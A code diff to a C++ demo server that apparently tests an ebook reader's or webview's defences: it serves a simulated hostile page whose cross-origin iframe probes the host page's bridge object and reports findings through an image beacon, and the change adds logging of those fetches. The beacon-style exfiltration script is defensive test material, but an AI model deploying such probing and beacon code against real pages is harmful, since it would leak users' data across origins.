@@ -2,8 +2,8 @@
 //
 // GET /evil.html             where the book's page sends the reader; records "evil"
 // GET /beacon?what=<text>    what the page and its iframe found; records "beacon:<text>"
-// GET /hostile/frame.js      puts the iframe on the page, from the second port when it runs
-// GET /hostile/frame.html    the iframe: it reaches for the page's bridge and reports
+// GET /hostile/frame.js      puts the iframe on the page, from the second port when it runs; records "frame.js"
+// GET /hostile/frame.html    the iframe: it reaches for the page's bridge and reports; records "frame.html"
 #include "DemoHostilePage.h"
 #include "DemoServer.h"
 
@@ -21,6 +21,7 @@ DEMO_ROUTES(HostilePage)
         res.set_content("", "image/gif");
     });
     server.Get("/hostile/frame.js", [&demo](const httplib::Request &, httplib::Response &res) {
+        DemoHostilePage::record(demo, QStringLiteral("frame.js"));
         const QString origin = demo.secondPort() > 0 ? demo.secondBaseUrl() : demo.baseUrl();
         const std::string script = "(function () { var frame = document.createElement('iframe');"
                                    " frame.src = '" +
@@ -29,7 +30,8 @@ DEMO_ROUTES(HostilePage)
         res.set_header("Cache-Control", "no-store");
         res.set_content(script, "text/javascript");
     });
-    server.Get("/hostile/frame.html", [](const httplib::Request &, httplib::Response &res) {
+    server.Get("/hostile/frame.html", [&demo](const httplib::Request &, httplib::Response &res) {
+        DemoHostilePage::record(demo, QStringLiteral("frame.html"));
         res.set_content(R"HTML(<!DOCTYPE html><html><body><p>A frame from elsewhere.</p><script>
 function report(what) { new Image().src = '/beacon?what=' + encodeURIComponent(what); }
 var parentBridge;
